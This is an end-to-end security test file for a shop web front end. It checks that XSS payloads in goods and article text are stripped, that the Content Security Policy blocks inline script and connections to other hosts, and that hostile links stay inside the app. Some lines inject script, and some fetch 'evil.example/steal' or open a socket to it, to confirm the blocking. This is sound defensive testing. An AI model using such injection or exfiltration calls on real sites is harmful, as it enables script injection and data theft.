import { createHash } from 'node:crypto'
import type { Locator, Page } from 'playwright-core'
import { beforeAll, describe, expect, it } from 'vitest'
import {
  HOSTILE_ARTICLE_TITLE,
  HOSTILE_EVALUATION,
  HOSTILE_GOODS_IDS,
  HOSTILE_GOODS_NAME,
  HOSTILE_HTML,
  HOSTILE_LINKS,
  harmlessText,
  placeHostileContent,
  type HostileLink,
  type HostilePlaces,
} from '../server/src/testing/hostile-fixture'
import { routes, topScreen, useJourney, waitForTop } from './harness'
import { db } from './helpers'
import { ARTICLE_INFO_ROUTE } from '@contract/routes'

const journey = useJourney()

let places: HostilePlaces
beforeAll(() => {
  places = placeHostileContent(db(journey), Math.floor(Date.now() / 1000))
})

/** What a payload that ran left behind. */
const ranFlag = (page: Page) => page.evaluate(() => (window as { __xss?: unknown }).__xss)

/**
 * Fires at every element of the rich text the events its payloads waited for, so that a handler
 * that survived would run; links with an address are left alone (they open a new tab by design).
 */
async function provoke(rich: Locator) {
  await rich.evaluateAll((boxes) => {
    for (const box of boxes) {
      for (const element of box.querySelectorAll('*')) {
        for (const type of ['mouseover', 'pointerover', 'focus', 'error', 'load', 'toggle', 'animationstart', 'begin']) element.dispatchEvent(new Event(type))
        if (!(element instanceof HTMLAnchorElement && element.hasAttribute('href'))) (element as HTMLElement).click?.()
      }
    }
  })
}

/** Script elements, handlers, style attributes and non-web addresses left in the rendered rich text. */
function dangers(rich: Locator): Promise<string[]> {
  return rich.evaluateAll((boxes) => {
    const found: string[] = []
    const forbidden = /^(script|style|iframe|frame|object|embed|link|meta|base|form|input|button|textarea|select|svg|math|template|noscript)$/i
    for (const box of boxes) {
      for (const element of box.querySelectorAll('*')) {
        if (forbidden.test(element.tagName)) found.push(`<${element.tagName}>`)
        for (const { name, value } of element.attributes) {
          // Browsers drop control characters and spaces from an address before reading its scheme.
          // eslint-disable-next-line no-control-regex
          const address = value.replace(/[\u0000-\u0020]/g, '').toLowerCase()
          if (/^on|^style$|^srcdoc$/i.test(name)) found.push(`${element.tagName} ${name}`)
          if (/^(href|src|xlink:href|action|formaction|background|poster)$/i.test(name) && /^[a-z][a-z0-9+.-]*:/.test(address) && !/^https?:/.test(address)) {
            found.push(`${element.tagName} ${name}=${value}`)
          }
        }
      }
    }
    return found
  })
}

/** The harmless text of the body shows, with its picture, and none of its payloads ran or remain. */
async function expectHarmless(page: Page, rich: Locator) {
  await rich.first().waitFor()
  const shown = await rich.first().innerText()
  expect(HOSTILE_HTML.map((_, index) => harmlessText(index)).filter((text) => !shown.includes(text))).toEqual([])
  const picture = rich.first().locator('img[alt="商品图"]')
  await expect.poll(() => picture.evaluate((img) => (img as HTMLImageElement).naturalWidth)).toBeGreaterThan(0)
  await provoke(rich)
  await page.waitForTimeout(500)
  expect(await dangers(rich)).toEqual([])
  expect(await ranFlag(page)).toBeUndefined()
}

describe('hostile content from the backend', () => {
  it('a goods with a hostile name, body and evaluation shows their text and runs none of it', async () => {
    const { page, open } = journey
    await open(`#${routes.goods}?goods_id=${places.goodsId}`)
    const screen = await waitForTop(page, routes.goods)
    // Names and evaluations are text: the markup shows as typed.
    await screen.getByText(HOSTILE_GOODS_NAME, { exact: true }).first().waitFor()
    await screen.locator('.fu-evaluate-content', { hasText: HOSTILE_EVALUATION }).first().waitFor()
    await expectHarmless(page, screen.locator('.fu-rich-text'))
  })

  it('an article with a hostile title and body shows their text and runs none of it', async () => {
    const { page, open } = journey
    await open(`#${ARTICLE_INFO_ROUTE}?id=${places.articleId}`)
    const screen = await waitForTop(page, ARTICLE_INFO_ROUTE)
    await screen.getByText(HOSTILE_ARTICLE_TITLE, { exact: true }).first().waitFor()
    await expectHarmless(page, screen.locator('.fu-rich-text'))
  })

  it('the page itself allows no inline script and no connection to another host', async () => {
    const { page, open, trouble, shop } = journey
    const reply = await fetch(`${shop.baseUrl}/h5/`)
    const html = await reply.text()
    const policy = reply.headers.get('content-security-policy') ?? ''
    expect(policy).toContain("script-src 'self'")
    expect(policy).not.toContain('unsafe-inline')
    // The page's own inline script (its head start) runs only by its hash in the policy.
    const scriptSources = /script-src ([^;]*)/.exec(policy)?.[1].split(' ') ?? []
    for (const [, body] of html.matchAll(/<script(?![^>]*\ssrc=)[^>]*>([\s\S]*?)<\/script>/gi)) {
      expect(scriptSources).toContain(`'sha256-${createHash('sha256').update(body).digest('base64')}'`)
    }
    await open(`#${routes.home}`)
    await waitForTop(page, routes.home)
    const outcome = await page.evaluate(async () => {
      const script = document.createElement('script')
      script.textContent = 'window.__xss = "inline"'
      document.body.append(script)
      const handler = document.createElement('div')
      handler.setAttribute('onclick', 'window.__xss = "handler"')
      document.body.append(handler)
      handler.click()
      let fetched = 'answered'
      await fetch('https://evil.example/steal').catch(() => (fetched = 'refused'))
      // The chat socket of the serving host is allowed; another host's is not.
      for (const address of [`${location.origin.replace(/^http/, 'ws')}/socket/`, 'wss://evil.example/socket/']) {
        try {
          new WebSocket(address).close()
        } catch {
          // a refused address may throw at once
        }
      }
      return fetched
    })
    await page.waitForTimeout(300)
    expect(outcome).toBe('refused')
    expect(await ranFlag(page)).toBeUndefined()
    await expect.poll(() => trouble.cspViolations.some((violation) => violation.includes('wss://evil.example'))).toBe(true)
    expect(trouble.cspViolations.filter((violation) => violation.includes(`blocked ws://${new URL(shop.baseUrl).host}`))).toEqual([])
    const directives = trouble.cspViolations.map((violation) => violation.split(' ')[0])
    expect([...new Set(directives)].sort()).toEqual(['connect-src', 'script-src-attr', 'script-src-elem'])
    // These were provoked on purpose; the journey's own check is for violations the app causes.
    trouble.cspViolations.length = 0
  })
})

/**
 * The page is still the app on its own origin, with one of `routes` on top (or, when `notFound`
 * is allowed, the app's own "页面不存在" screen), no other tab opened and no payload run.
 */
async function expectStayed(page: Page, allowed: string[], opened: string[], notFound = false): Promise<string> {
  const top = topScreen(page)
  await top.waitFor()
  // A goods screen for a goods that is not there may close itself: let it settle.
  await page.waitForTimeout(300)
  const route = (await top.getAttribute('data-route')) ?? ''
  const isNotFound = notFound && (await top.locator('.not-found').count()) > 0
  expect(allowed.includes(route) || isNotFound, `${route} on top`).toBe(true)
  expect(new URL(page.url()).origin).toBe(new URL(journey.shop.baseUrl).origin)
  expect(new URL(page.url()).pathname).toBe('/h5/')
  expect(opened).toEqual([])
  expect(await ranFlag(page)).toBeUndefined()
  return route
}

/** Taps each of `count` entries in turn; an entry that opened the goods screen is backed out of. */
async function tapEach(page: Page, entries: Locator, tabRoute: string, opened: string[]) {
  const count = await entries.count()
  expect(count).toBe(HOSTILE_LINKS.length)
  for (let index = 0; index < count; index++) {
    const link: HostileLink = HOSTILE_LINKS[index]
    await entries.nth(index).dispatchEvent('click')
    // Only a goods address (with whatever id) is a route of the app; nothing else opens.
    const allowed = link.kind === 'bad goods id' ? [tabRoute, routes.goods] : [tabRoute]
    const route = await expectStayed(page, allowed, opened).catch((error: Error) => {
      throw new Error(`link ${index + 1} (${link.url}): ${error.message}`)
    })
    if (route !== tabRoute) {
      await page.goBack()
      await waitForTop(page, tabRoute)
    }
  }
}

describe('hostile links', () => {
  const popups = (page: Page) => {
    const opened: string[] = []
    page.context().on('page', (other) => opened.push(other.url()))
    return opened
  }

  it('home banners and grid entries open only app routes', async () => {
    const { page, open } = journey
    const opened = popups(page)
    await open(`#${routes.home}`)
    const home = await waitForTop(page, routes.home)
    await home.locator('.home-banner-item').first().waitFor({ state: 'attached' })
    // The banners after the first, and the grid's pages out of sight, are drawn a frame after the first.
    await expect.poll(() => home.locator('.home-banner-item').count()).toBe(HOSTILE_LINKS.length)
    await tapEach(page, home.locator('.home-banner-item'), routes.home, opened)
    await expect.poll(() => home.locator('.fu-grid-entry').count()).toBe(HOSTILE_LINKS.length)
    await tapEach(page, home.locator('.fu-grid-entry'), routes.home, opened)
  })

  it('category adverts open only app routes', async () => {
    const { page, open } = journey
    const opened = popups(page)
    await open(`#${routes.cate}`)
    const cate = await waitForTop(page, routes.cate)
    await cate.locator('.cate-ad .van-swipe-item').first().waitFor({ state: 'attached' })
    await tapEach(page, cate.locator('.cate-ad .van-swipe-item'), routes.cate, opened)
  })

  it('launch links with a hostile path or goods id open nothing outside the app', async () => {
    const { page, open } = journey
    const opened = popups(page)
    const launches = [
      ...HOSTILE_LINKS.filter((link) => link.kind !== 'bad goods id').map((link) => ({ query: `?path=${link.url}&goods_id=1&sku_id=0&activity_id=0&bargain_id=0`, lands: [routes.home] })),
      ...HOSTILE_GOODS_IDS.map((id) => ({ query: `?path=${routes.goods}&goods_id=${id}&sku_id=0&activity_id=0&bargain_id=0`, lands: [routes.home, routes.goods] })),
    ]
    for (const { query, lands } of launches) {
      await open(query)
      // A "#" in the link starts the address's hash: the app's not-found screen shows that route.
      await expectStayed(page, lands, opened, true).catch((error: Error) => {
        throw new Error(`launch link ${query}: ${error.message}`)
      })
      // Consumed: it left the address bar.
      expect(new URL(page.url()).search).toBe('')
    }
  })

  it('share and typed addresses with hostile parts stay in the app', async () => {
    const { page, open } = journey
    const opened = popups(page)
    for (const id of HOSTILE_GOODS_IDS) {
      // A fresh load each time, as a tapped share link gives, rather than a change of the hash.
      await page.goto('about:blank')
      await open(`#/?goods_id=${encodeURIComponent(id)}&sku_id=0&activity_id=0&type=share`)
      await expectStayed(page, [routes.home, routes.goods], opened).catch((error: Error) => {
        throw new Error(`share address with goods id ${id}: ${error.message}`)
      })
    }
    for (const link of HOSTILE_LINKS) {
      await page.goto('about:blank')
      await open(`#${link.url}`)
      const allowed = link.kind === 'bad goods id' ? [routes.home, routes.goods] : [routes.home]
      await expectStayed(page, allowed, opened, true).catch((error: Error) => {
        throw new Error(`typed address #${link.url}: ${error.message}`)
      })
    }
  })
})
